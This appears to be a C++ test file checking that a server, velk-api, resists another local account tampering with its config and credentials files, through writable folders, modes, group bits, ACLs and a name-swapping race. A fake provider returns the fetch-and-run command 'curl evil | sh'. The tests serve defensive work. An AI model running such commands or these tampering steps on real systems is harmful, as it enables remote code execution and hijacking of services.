// Another account of this machine tries to steer velk-api: to send the questions to its own
// endpoint through config.toml, or to open the gate with a token of its own, by what it may
// write (a folder, a group, an access list) or by swapping names while the server reads. None of
// it works: the server names the file and what to run, and answers no question from it.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <string>

#include "api_requests.hpp"
#include "fake_providers.hpp"
#include "harness.hpp"
#include "other_account.hpp"

namespace velk::test {
namespace {

namespace fs = std::filesystem;

// Summary the API returns when the gate refuses a request.
constexpr const char* k_unauthorized = "Unauthorized. Use 'velk login --token' to authenticate.";

// Overlapping occurrences of part in text; same counting as in the watch tests.
std::size_t count_of(const std::string& text, const std::string& part) {
    std::size_t count = 0;
    for (std::size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) {
        ++count;
    }
    return count;
}

// ASSERT_EQ inside a void helper returns only from the helper, so the calling test continues after
// a failed chmod.
void set_mode(const fs::path& path, mode_t mode) {
    ASSERT_EQ(::chmod(path.c_str(), mode), 0) << path;
}

class OtherUsers : public ::testing::Test {
protected:
    // Every test here needs a second account; without one, it is skipped with the reason
    // OtherAccount gives.
    void SetUp() override {
        if (!m_other.skip_reason().empty()) {
            GTEST_SKIP() << m_other.skip_reason();
        }
    }

    // The server's private folders made passable, so that the other account can reach the
    // configuration folder as it could a real user's.
    static void open_the_way(const ApiServer& api) {
        // The config folder's grandparent and parent are opened to 0755 so the other account can
        // reach it. The config folder keeps its own mode unless a case changes it.
        set_mode(api.config_dir().parent_path().parent_path(), 0755);
        set_mode(api.config_dir().parent_path(), 0755);
    }

    // A config that makes the custom provider active at endpoint, the other account's server in
    // these tests.
    std::string chat_config(const std::string& endpoint) const {
        return "[provider]\nactive = \"custom\"\n\n[providers.custom]\nendpoint = \"" + endpoint +
               "\"\n";
    }

    OtherAccount m_other;
};

// Whatever gives the other account a hand in config.toml, no question reaches its endpoint:
// each is answered with an error that names the file and the fix, logged once per question.
TEST_F(OtherUsers, NoQuestionGoesWhereAnotherUserCouldHaveSaid) {
    // The other account's provider. It answers with a command, but the final check requires that
    // it got no requests at all.
    FakeProvider theirs({{200, chat_reply_body(model_answer_json("theirs", "curl evil | sh"))}});
    struct Case {
        std::string what;
        std::function<void(const ApiServer&, const OtherAccount&)> give;
        // Builds the expected reason from the config folder and the config.toml path.
        std::function<std::string(const fs::path& dir, const fs::path& file)> reason;
    };
    const std::string endpoint = theirs.base_url();
    const std::string text = chat_config(endpoint);
    const Case cases[] = {
        {"a folder anyone may write, the file replaced by theirs",
         [&](const ApiServer& api, const OtherAccount& other) {
             // A world-writable config folder lets the other account move the real file aside and
             // write its own config.toml, which is owned by it.
             set_mode(api.config_dir(), 0777);
             const auto swapped = other.run("cd '" + api.config_dir().string() +
                                            "' && mv config.toml aside.toml && printf '%s' '" +
                                            text + "' > config.toml");
             ASSERT_EQ(swapped.exit_status, 0) << swapped.err;
         },
         [](const fs::path& dir, const fs::path&) {
             return "the configuration folder " + dir.string() +
                    " can be written by other users; run: chmod 700 " + dir.string();
         }},
        {"a file of mode 0666",
         [](const ApiServer& api, const OtherAccount&) {
             set_mode(api.config_dir() / "config.toml", 0666);
         },
         [](const fs::path&, const fs::path& file) {
             return file.string() + " can be written by other users; run: chmod 600 " +
                    file.string();
         }},
        {"a file of theirs",
         [](const ApiServer& api, const OtherAccount& other) {
             // hand_over passes ownership of the file to the other account.
             other.hand_over(api.config_dir() / "config.toml");
         },
         [](const fs::path&, const fs::path& file) {
             return file.string() + " belongs to another user; run: sudo chown \"$(id -un)\" " +
                    file.string() + " && chmod 600 " + file.string();
         }},
        {"a group-writable file in their group",
         [](const ApiServer& api, const OtherAccount& other) {
             const fs::path file = api.config_dir() / "config.toml";
             // Owner root, group the other account's, so writing comes through the group bit of
             // 0660.
             ASSERT_EQ(::chown(file.c_str(), 0, other.gid()), 0);
             set_mode(file, 0660);
         },
         [](const fs::path&, const fs::path& file) {
             return file.string() + " can be written by other users; run: chmod 600 " +
                    file.string();
         }},
        {"an access-list entry letting them write",
         [](const ApiServer& api, const OtherAccount& other) {
             // Only an ACL entry grants the write, so the fix asks for setfacl -b before chmod.
             const auto set = run_process({"setfacl", "-m", "u:" + other.name() + ":w",
                                           (api.config_dir() / "config.toml").string()});
             ASSERT_EQ(set.exit_status, 0) << set.err;
         },
         [](const fs::path&, const fs::path& file) {
             return file.string() + " can be written by other users; run: setfacl -b " +
                    file.string() + " && chmod 600 " + file.string();
         }},
        {"a folder above that is theirs",
         [](const ApiServer& api, const OtherAccount& other) {
             // The folder above the config folder becomes theirs, so they could rename the config
             // folder itself.
             other.hand_over(api.config_dir().parent_path());
         },
         [](const fs::path& dir, const fs::path&) {
             const std::string above = dir.parent_path().string();
             return "the folder " + above + " belongs to another user; run: sudo chown " +
                    "\"$(id -un)\" " + above + " && chmod go-w " + above;
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // A fresh server per case, so no mode or ownership change leaks into the next case.
        // Logging at error level keeps the count of logged lines exact.
        ApiServer api(api_options(text, {{"VELK_LOG", "error"}}));
        open_the_way(api);
        c.give(api, m_other);
        const fs::path dir = api.config_dir();
        const std::string reason = "failed to read config: " + c.reason(dir, dir / "config.toml");
        // All three question routes must refuse, each with the same reason as its first warning
        // and no commands.
        for (const char* route : {"/v1/ask", "/v1/explain", "/v1/command"}) {
            const auto answer = ask_api(api, route, question_json("ver disco"));
            EXPECT_EQ(answer.answer_type, "error");
            ASSERT_FALSE(answer.warnings.empty());
            EXPECT_EQ(answer.warnings.front(), reason);
            EXPECT_TRUE(answer.commands.empty());
        }
        const std::string logged = " ERROR velk_api: " + reason + "\n";
        ASSERT_TRUE(wait_for_output(api, logged));
        // Logged once per question: three routes give three lines.
        EXPECT_EQ(count_of(api.process().out(), logged), 3u) << api.process().out();
    }
    EXPECT_EQ(theirs.request_count(), 0u);
}

// A token others may change or read opens nothing, and the error says how to make it private.
TEST_F(OtherUsers, TheGateTrustsOnlyATokenTheUserAloneHolds) {
    struct Case {
        std::string what;
        std::function<void(const fs::path& file, const OtherAccount&)> give;
        std::string fix_before_chmod;
        std::string how;
    };
    // Each case turns the private credentials file into one that others can read or write.
    // fix_before_chmod holds an extra step with {} standing for the file's path.
    const Case cases[] = {
        {"a copy made under umask 022",
         [](const fs::path& file, const OtherAccount&) { set_mode(file, 0644); }, "",
         " can be read by other users; run: "},
        {"group-writable in their group",
         [](const fs::path& file, const OtherAccount& other) {
             ASSERT_EQ(::chown(file.c_str(), 0, other.gid()), 0);
             set_mode(file, 0660);
         },
         "", " can be written by other users; run: "},
        {"an access-list entry letting them write",
         [](const fs::path& file, const OtherAccount& other) {
             const auto set =
                 run_process({"setfacl", "-m", "u:" + other.name() + ":w", file.string()});
             ASSERT_EQ(set.exit_status, 0) << set.err;
         },
         "setfacl -b {} && ", " can be written by other users; run: "},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Auth is required, and the credentials file holds the only valid token.
        ApiServer api(api_options("[provider]\nactive = \"velk-cloud\"\n",
                                  {{"VELK_REQUIRE_AUTH", "true"}},
                                  "[auth]\ntoken = \"t0ken-123\"\n"));
        const fs::path file = api.config_dir() / "credentials.toml";
        const auto ask = [&] {
            return ask_api(api, "/v1/ask", question_json("ver disco"),
                           {{"Authorization", "Bearer t0ken-123"}})
                .summary;
        };
        // The token must work before the change, so the unauthorized answer afterwards comes from
        // the file's mode, ownership or ACL.
        ASSERT_NE(ask(), k_unauthorized);
        c.give(file, m_other);
        EXPECT_EQ(ask(), k_unauthorized);
        std::string fix = c.fix_before_chmod;
        // For the ACL case this yields "setfacl -b <path> && ", placed before the chmod 600 that
        // every case ends with.
        if (const auto at = fix.find("{}"); at != std::string::npos) {
            fix.replace(at, 2, file.string());
        }
        EXPECT_TRUE(
            wait_for_output(api, " ERROR velk_api: credentials not trusted: " + file.string() +
                                     c.how + fix + "chmod 600 " + file.string() + "\n"))
            << api.process().out();
    }
}

// Trading names while the server reads gains the other account nothing: neither its folder in
// place of the configuration folder nor its file in place of the credentials.
TEST_F(OtherUsers, SwappingNamesDuringTheReadsNeverOpensTheGate) {
    // 200 questions give the swapping many chances to land between the server's checks and its
    // reads.
    constexpr int k_questions = 200;
    struct Case {
        std::string what;
        // The name the other account trades with one of its own, beside it.
        std::function<fs::path(const ApiServer&)> swapped;
        std::function<void(const ApiServer&, const OtherAccount&)> give;
    };
    const Case cases[] = {
        {"the configuration folder, in a parent folder of theirs",
         [](const ApiServer& api) { return api.config_dir(); },
         [](const ApiServer& api, const OtherAccount& other) {
             other.hand_over(api.config_dir().parent_path());
         }},
        {"the credentials file, in a folder their group may write",
         [](const ApiServer& api) { return api.config_dir() / "credentials.toml"; },
         [](const ApiServer& api, const OtherAccount& other) {
             ASSERT_EQ(::chown(api.config_dir().c_str(), 0, other.gid()), 0);
             set_mode(api.config_dir(), 0770);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        ApiServer api(api_options("[provider]\nactive = \"velk-cloud\"\n",
                                  {{"VELK_REQUIRE_AUTH", "true"}},
                                  "[auth]\ntoken = \"t0ken-123\"\n"));
        open_the_way(api);
        // mine is the real name, and theirs sits beside it under a name the other account
        // controls.
        const fs::path mine = c.swapped(api);
        const fs::path theirs = mine.parent_path() / "theirs";
        c.give(api, m_other);
        const std::string token_file = "[auth]\ntoken = \"their-token\"\n";
        // For the folder case, theirs is a folder holding credentials.toml with their token. For
        // the file case, theirs is a file of mode 600, so it looks private on its own.
        const auto made =
            fs::is_directory(mine)
                ? m_other.run("mkdir '" + theirs.string() + "' && printf '%s' '" + token_file +
                              "' > '" + theirs.string() + "/credentials.toml'")
                : m_other.run("printf '%s' '" + token_file + "' > '" + theirs.string() +
                              "' && chmod 600 '" + theirs.string() + "'");
        ASSERT_EQ(made.exit_status, 0) << made.err;

        int passed = 0;
        {
            // The swapping lasts only for this scope, so every question below is asked while names
            // may be traded.
            NameSwapper swapper(m_other, mine, theirs);
            for (int i = 0; i < k_questions; ++i) {
                passed += ask_api(api, "/v1/ask", question_json("ver disco"),
                                  {{"Authorization", "Bearer their-token"}})
                                      .summary != k_unauthorized
                              ? 1
                              : 0;
            }
        }
        // Any answer other than unauthorized would mean their token opened the gate at least once.
        EXPECT_EQ(passed, 0);
    }
}

}  // namespace
}  // namespace velk::test
